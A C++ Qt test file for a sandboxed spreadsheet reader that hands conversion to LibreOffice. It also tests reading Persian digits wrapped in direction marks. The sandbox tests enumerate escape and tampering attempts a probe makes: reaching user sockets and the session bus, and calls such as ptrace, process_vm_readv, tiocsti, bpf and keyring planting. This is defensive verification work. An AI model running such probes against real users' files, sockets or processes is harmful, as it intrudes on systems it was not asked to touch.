bool probeInSeal(QProcessEnvironment env, const QString& settings, const QString& tempRoot, QMap<QString, QString>* report)
{
    QTemporaryDir priv(tempRoot + QStringLiteral("/talvex-reader-XXXXXX"));
    env.insert(QStringLiteral("TALVEX_READER_WRAPPER"), QStringLiteral(TALVEX_SEAL_PROBE));
    env.insert(QStringLiteral("TALVEX_READER_FAULT"), settings);
    QProcess reader;
    reader.setProcessEnvironment(env);
    reader.start(reader::ReaderProcess::defaultProgram(),
                 {QStringLiteral("--workbook"), QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"),
                  QStringLiteral("--private"), priv.path(), QStringLiteral("--max-file-bytes"), QStringLiteral("1000000"),
                  QStringLiteral("--conversion-deadline-ms"), QStringLiteral("120000")});
    if (!reader.waitForFinished(180000)) {
        qWarning("the reader did not end");
        return false;
    }
    *report = reportLines(reader.readAllStandardError());
    const Expected<reader::Reply> reply = reader::decodeReply(reader.readAllStandardOutput(), reader::Job::Workbook);
    if (!reply || !reply->refusal.isEmpty() || !excelimport::checkTemplateCells(reply->cells)) {
        qWarning("%s", qPrintable(reply ? reply->refusal : reply.error()));
        return false;
    }
    return true;
}

} // namespace

void TestReaders::socketsOutsideAreOutOfReach_data()
{
    QTest::addColumn<QString>("settings");
    QTest::newRow("with namespaces") << QString();
    // As a system that refuses namespaces to an unprivileged user.
    QTest::newRow("without namespaces") << QStringLiteral("no-namespaces");
}

void TestReaders::socketsOutsideAreOutOfReach()
{
    QFETCH(QString, settings);
    // Listening sockets where a user's session keeps them: in the home
    // folder, the shared /tmp, /dev/shm and under /run; a datagram socket;
    // an abstract one; and the session bus itself where there is one.
    struct Target {
        QString address;
        int type;
        int fd;
    };
    QList<Target> targets;
    std::vector<std::unique_ptr<QTemporaryDir>> dirs;
    const QString runUser = QStringLiteral("/run/user/%1").arg(::getuid());
    for (const QString& base : {QDir::homePath() + QStringLiteral("/.talvex-probe-XXXXXX"), QStringLiteral("/tmp/talvex-probe-XXXXXX"),
                                QStringLiteral("/dev/shm/talvex-probe-XXXXXX"),
                                (QFileInfo(runUser).isDir() ? runUser : QStringLiteral("/run")) + QStringLiteral("/talvex-probe-XXXXXX")}) {
        auto dir = std::make_unique<QTemporaryDir>(base);
        if (!dir->isValid())
            continue; // not on this system, or not writable here
        const int fd = listenAt(QFile::encodeName(dir->filePath(QStringLiteral("s"))), SOCK_STREAM);
        QVERIFY(fd >= 0);
        targets.append({dir->filePath(QStringLiteral("s")), SOCK_STREAM, fd});
        dirs.push_back(std::move(dir));
    }
    QVERIFY2(targets.size() >= 2, "no folder for the listening sockets");
    const QString datagram = dirs.front()->filePath(QStringLiteral("d"));
    targets.append({datagram, SOCK_DGRAM, listenAt(QFile::encodeName(datagram), SOCK_DGRAM)});
    const QString abstract = QStringLiteral("@talvex-probe-%1").arg(QCoreApplication::applicationPid());
    targets.append({abstract, SOCK_STREAM, listenAt(abstract.toUtf8(), SOCK_STREAM)});
    QStringList addresses;
    for (const Target& t : targets) {
        QVERIFY2(t.fd >= 0, qPrintable(t.address));
        addresses << t.address;
    }
    const QString bus = runUser + QStringLiteral("/bus");
    if (QFileInfo(bus).exists())
        addresses << bus;
    const auto closeAll = qScopeGuard([&targets] {
        for (const Target& t : targets)
            ::close(t.fd);
    });

    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TALVEX_PROBE_SOCKETS"), addresses.join(u';'));

    // Outside the seal the probe reaches every one of them: it works.
    {
        const QMap<QString, QString> report = probeOutside(env);
        for (const Target& t : targets) {
            QCOMPARE(report.value(t.address).contains(t.type == SOCK_STREAM ? u"stream:reached" : u"dgram:sent"), true);
            QVERIFY2(arrivals(t.fd, t.type) > 0, qPrintable(t.address));
        }
    }

    // Inside: the reader's child, just before it becomes LibreOffice.
    QMap<QString, QString> report;
    QVERIFY(probeInSeal(env, settings, m_temp.path(), &report));
    QCOMPARE(report.keys(), [&addresses] { QStringList sorted = addresses; sorted.sort(); return sorted; }());
    for (const QString& address : addresses)
        QCOMPARE(report.value(address), QStringLiteral("stream:refused dgram:refused"));
    for (const Target& t : targets)
        QCOMPARE(arrivals(t.fd, t.type), 0);
}

void TestReaders::callsOutsideChangeNothing_data() { socketsOutsideAreOutOfReach_data(); }

void TestReaders::callsOutsideChangeNothing()
{
    QFETCH(QString, settings);
    // What a user keeps: a private file in the home folder, with its own
    // times and an extended attribute where the file system keeps them.
    QTemporaryDir home(QDir::homePath() + QStringLiteral("/.talvex-probe-XXXXXX"));
    QVERIFY(home.isValid());
    const QByteArray file = QFile::encodeName(home.filePath(QStringLiteral("key")));
    {
        QFile f(home.filePath(QStringLiteral("key")));
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("a key");
    }
    QCOMPARE(::chmod(file.constData(), 0600), 0);
    const timespec then[2] = {{1700000000, 0}, {1700000000, 0}};
    QCOMPARE(::utimensat(AT_FDCWD, file.constData(), then, 0), 0);
    const bool xattrs = ::setxattr(file.constData(), "user.talvex-kept", "k", 1, 0) == 0;
    const auto fileState = [&file] {
        struct stat st {};
        ::stat(file.constData(), &st);
        char value[8] = {};
        const ssize_t got = ::getxattr(file.constData(), "user.talvex-kept", value, sizeof value);
        return QStringLiteral("mode %1 owner %2:%3 times %4 %5 kept %6 probe %7")
            .arg(st.st_mode & 07777, 0, 8)
            .arg(st.st_uid)
            .arg(st.st_gid)
            .arg(st.st_mtim.tv_sec)
            .arg(st.st_atim.tv_sec)
            .arg(QLatin1StringView(value, got > 0 ? got : 0))
            .arg(::getxattr(file.constData(), "user.talvex-probe", nullptr, 0) >= 0);
    };
    // This process: what it may use, its priority and its processors.
    const auto processState = [] {
        rlimit files{};
        ::getrlimit(RLIMIT_NOFILE, &files);
        cpu_set_t cpus;
        CPU_ZERO(&cpus);
        ::sched_getaffinity(0, sizeof cpus, &cpus);
        errno = 0;
        return QStringLiteral("files %1/%2 nice %3 cpus %4")
            .arg(files.rlim_cur)
            .arg(files.rlim_max)
            .arg(::getpriority(PRIO_PROCESS, 0))
            .arg(CPU_COUNT(&cpus));
    };
    // A SysV segment and message queue of this user's, and its session
    // keyring where the system keeps keyrings.
    const int shm = ::shmget(IPC_PRIVATE, 4096, IPC_CREAT | 0600);
    QVERIFY(shm >= 0);
    const auto removeShm = qScopeGuard([shm] { ::shmctl(shm, IPC_RMID, nullptr); });
    char* segment = static_cast<char*>(::shmat(shm, nullptr, 0));
    QVERIFY(segment != reinterpret_cast<char*>(-1));
    std::memcpy(segment, "ours", 5);
    const int queue = ::msgget(IPC_PRIVATE, IPC_CREAT | 0600);
    QVERIFY(queue >= 0);
    const auto removeQueue = qScopeGuard([queue] { ::msgctl(queue, IPC_RMID, nullptr); });
    const auto waiting = [queue] {
        msqid_ds info{};
        return ::msgctl(queue, IPC_STAT, &info) == 0 ? int(info.msg_qnum) : -1;
    };
    constexpr int KeyctlGetKeyringId = 0, KeyctlSearch = 10;
    constexpr long SessionKeyring = -3;
    const long keyring = ::syscall(SYS_keyctl, KeyctlGetKeyringId, SessionKeyring, 1);
    const auto planted = [keyring] {
        return keyring >= 0 && ::syscall(SYS_keyctl, KeyctlSearch, keyring, "user", "talvex-probe", 0) >= 0;
    };
    QStringList dirs;
    for (const QString& dir : {QDir::homePath(), QStringLiteral("/var/tmp"), QStringLiteral("/dev/shm")})
        if (QFileInfo(dir).isDir() && QFileInfo(dir).isWritable())
            dirs << dir;
    const auto made = [&dirs] {
        QStringList found;
        for (const QString& dir : dirs)
            if (QFileInfo::exists(dir + QStringLiteral("/talvex-probe-made")))
                found << dir;
        return found;
    };
    const auto removeMade = [&dirs] {
        for (const QString& dir : dirs)
            QFile::remove(dir + QStringLiteral("/talvex-probe-made"));
    };
    removeMade();

    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TALVEX_PROBE_FILE"), home.filePath(QStringLiteral("key")));
    env.insert(QStringLiteral("TALVEX_PROBE_PID"), QString::number(QCoreApplication::applicationPid()));
    env.insert(QStringLiteral("TALVEX_PROBE_SHM"), QString::number(shm));
    env.insert(QStringLiteral("TALVEX_PROBE_MSG"), QString::number(queue));
    if (keyring >= 0)
        env.insert(QStringLiteral("TALVEX_PROBE_KEYRING"), QString::number(keyring));
    env.insert(QStringLiteral("TALVEX_PROBE_DIRS"), dirs.join(u';'));
    env.insert(QStringLiteral("TALVEX_PROBE_WATCH"), QDir::homePath());

    // Outside a seal the probe changes them: it works.
    const QString before = fileState();
    const QString process = processState();
    {
        const QMap<QString, QString> report = probeOutside(env);
        for (const char* call : {"chmod", "utimensat", "fchmod", "fchmod-own", "prlimit", "setpriority", "sched_setaffinity"})
            QCOMPARE(report.value(QLatin1StringView(call)), QStringLiteral("changed"));
        QCOMPARE(report.value(QStringLiteral("shmat")), QStringLiteral("reached"));
        QCOMPARE(report.value(QStringLiteral("msgsnd")), QStringLiteral("reached"));
        QCOMPARE(report.value(QStringLiteral("inotify")), QStringLiteral("watched"));
        QVERIFY(fileState() != before);
        QCOMPARE(QLatin1StringView(segment, 1), QLatin1StringView("P"));
        QCOMPARE(waiting(), 1);
        QVERIFY(!made().isEmpty());
        if (keyring >= 0)
            QVERIFY(planted());
    }
    // Back as it was.
    QCOMPARE(::chmod(file.constData(), 0600), 0);
    QCOMPARE(::utimensat(AT_FDCWD, file.constData(), then, 0), 0);
    ::removexattr(file.constData(), "user.talvex-probe");
    if (xattrs)
        QCOMPARE(::setxattr(file.constData(), "user.talvex-kept", "k", 1, 0), 0);
    QCOMPARE(fileState(), before);
    std::memcpy(segment, "ours", 5);
    struct {
        long type;
        char text[6];
    } taken{};
    (void)::msgrcv(queue, &taken, sizeof taken.text, 0, IPC_NOWAIT);
    QCOMPARE(waiting(), 0);
    constexpr int KeyctlUnlink = 9;
    if (keyring >= 0)
        for (long key; (key = ::syscall(SYS_keyctl, KeyctlSearch, keyring, "user", "talvex-probe", 0)) >= 0;)
            ::syscall(SYS_keyctl, KeyctlUnlink, key, keyring);
    removeMade();

    // Inside: in LibreOffice's place, which then still converts. Each try
    // is refused, not one process is started (threads alone), and nothing
    // changed.
    env.insert(QStringLiteral("TALVEX_PROBE_INSIDE"), QStringLiteral("1"));
    QMap<QString, QString> report;
    QVERIFY(probeInSeal(env, settings, m_temp.path(), &report));
    // (A file made in /var/tmp, which with namespaces is the private
    // folder, is judged by what stands in the real folders below.)
    const QStringList measures{QStringLiteral("processes"),        QStringLiteral("descriptors"),
                               QStringLiteral("pipe-megabytes"),   QStringLiteral("socket-megabytes"),
                               QStringLiteral("threads"),          QStringLiteral("capabilities"),
                               QStringLiteral("cap-bounding"),     QStringLiteral("uid"),
                               QStringLiteral("reader-dumpable")};
    QStringList changed;
    for (auto it = report.cbegin(); it != report.cend(); ++it)
        if (it.value() != u"refused" && !it.key().startsWith(u"make:") && !measures.contains(it.key()))
            changed << it.key() + u' ' + it.value();
    QCOMPARE(changed.join(u','), QStringLiteral("setpriority-self changed"));
    QCOMPARE(report.value(QStringLiteral("processes")), QStringLiteral("0"));
    for (const char* call : {"chmod", "chown", "utimensat", "setxattr", "removexattr", "fchmod-own", "fsetxattr-own",
                             "setflags-own", "prlimit", "prlimit-own", "setpriority", "setpriority-user",
                             "setpriority-group", "sched_setaffinity", "shmat", "msgsnd", "msgget-new", "remount",
                             "inotify", "fanotify", "unshare-user", "unshare-net", "perf_event_open", "personality",
                             "userfaultfd", "bpf", "chroot", "ptrace", "process_vm_readv", "kcmp", "memfd_create",
                             "tiocsti", "setsid", "fallocate-own", "pipe-size", "sndbuf", "sndbufforce",
                             "abstract-bind", "exec-private", "thread-own-table", "pass-descriptor"})
        QVERIFY2(report.contains(QLatin1StringView(call)), call);
    // What the kernel holds for the read outside its address space is
    // bounded by its descriptors, whose buffers keep their default sizes
    // (above); with namespaces, the tasks that run at once are bounded too,
    // whoever started the program. No capability is held, and the bounding
    // set is empty wherever the process may empty it: not as a user
    // without namespaces.
    const auto measure = [&report](const char* what) {
        return report.value(QLatin1StringView(what), QStringLiteral("-1")).toLongLong();
    };
    QVERIFY2(measure("descriptors") > 0 && measure("descriptors") <= 256, qPrintable(report.value(QStringLiteral("descriptors"))));
    QVERIFY2(measure("pipe-megabytes") >= 0 && measure("pipe-megabytes") <= 600, qPrintable(report.value(QStringLiteral("pipe-megabytes"))));
    QVERIFY2(measure("socket-megabytes") >= 0 && measure("socket-megabytes") <= 600,
             qPrintable(report.value(QStringLiteral("socket-megabytes"))));
    if (settings.isEmpty())
        QVERIFY2(measure("threads") > 200 && measure("threads") < 256, qPrintable(report.value(QStringLiteral("threads"))));
    QCOMPARE(report.value(QStringLiteral("capabilities")), QStringLiteral("none"));
    // Started by the superuser, a reader with namespaces reads as an id of
    // its own near the top of the 32-bit range, and once shut in it cannot
    // be read or traced, whatever its user. (Without namespaces the
    // program's disk watch reads its descriptors and mappings.)
    if (settings.isEmpty()) {
        if (::geteuid() == 0)
            QVERIFY2(measure("uid") >= 0xfffe0000LL, qPrintable(report.value(QStringLiteral("uid"))));
        QCOMPARE(report.value(QStringLiteral("reader-dumpable")), QStringLiteral("no"));
    }
    QString bounding;
    QFile status(QStringLiteral("/proc/self/status"));
    if (status.open(QIODevice::ReadOnly))
        for (const QByteArray& line : status.readAll().split('\n'))
            if (line.startsWith("CapBnd:"))
                bounding = QString::fromLatin1(line.mid(7).trimmed());
    QCOMPARE(report.value(QStringLiteral("cap-bounding")),
             settings.isEmpty() || ::geteuid() == 0 ? QStringLiteral("0000000000000000") : bounding);
    QCOMPARE(fileState(), before);
    QCOMPARE(processState(), process);
    QCOMPARE(QLatin1StringView(segment), QLatin1StringView("ours"));
    QCOMPARE(waiting(), 0);
    QCOMPARE(planted(), false);
    QCOMPARE(made(), QStringList());
    ::shmdt(segment);
}

// A workbook filled in from text copied out of a Persian chat or document:
// every answer cell a Persian digit with right-to-left marks around it
// (and other invisible marks on some), which the user sees as a plain digit.
// It reads whole, all 241 answers; a mark between two digits still refuses
// that cell, naming it.
void TestReaders::workbookCellsWithDirectionMarks()
{
    const QString marks[] = {QStringLiteral("\u200F"), QStringLiteral("\u200E"), QStringLiteral("\u061C"),
                             QStringLiteral("\u200C"), QStringLiteral("\u200D")};
    for (const QString& kind : {QStringLiteral("xlsx"), QStringLiteral("xls")}) {
        QJsonObject answers;
        excelimport::ItemTexts expected{};
        for (int i = excelimport::FirstItem; i <= excelimport::LastItem; ++i) {
            const int d = 1 + i % 5;
            const QString digit(QChar(char16_t(0x06F0 + d)));
            const QString& other = marks[i % 5];
            answers.insert(excelimport::cellOfItem(i), QStringLiteral("\u200F") + other + digit + QStringLiteral("\u200F"));
            expected[i] = excelimport::recodeCell(i, QString::number(d)).value_or(QStringLiteral("?"));
        }
        const auto import = [&](const QString& name) {
            QJsonObject recipe = workbookSpec(kind, answers);
            recipe.insert(QStringLiteral("shared"), QJsonArray{excelimport::MarkerSheet});
            const QString path = m_maker.make(name + u'.' + kind, recipe);
            return kind == u"xls" ? importThroughReader(path) : excelimport::importWorkbook(path);
        };
        const auto read = import(QStringLiteral("marked"));
        QVERIFY2(read, qPrintable(read ? QString() : read.error().reason + read.error().badCells.join(u' ')));
        int same = 0;
        for (int i = excelimport::FirstItem; i <= excelimport::LastItem; ++i)
            same += (*read)[i] == expected[i] ? 1 : 0;
        QCOMPARE(same, 241);

        answers.insert(QStringLiteral("C9"), QStringLiteral("\u200F۱\u200F۲\u200F"));
        const auto refused = import(QStringLiteral("marked-inside"));
        QCOMPARE(statusOf(refused), int(excelimport::ImportError::BadCells));
        QCOMPARE(refused.error().badCells, QStringList{QStringLiteral("C9")});
    }
}

int main(int argc, char** argv)
{
    // Started by nothingOutlivesAKilledProgram: hold one read until killed.
    if (argc == 3 && QByteArray(argv[1]) == "--hold-a-read") {
        QCoreApplication app(argc, argv);
        reader::ReaderProcess read;
        read.setLimits(patientLimits());
        read.start(reader::Job::Workbook, QString::fromLocal8Bit(argv[2]));
        return app.exec();
    }
    QCoreApplication app(argc, argv);
    TestReaders tc;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&tc, argc, argv);
}
#include "tst_readers.moc"
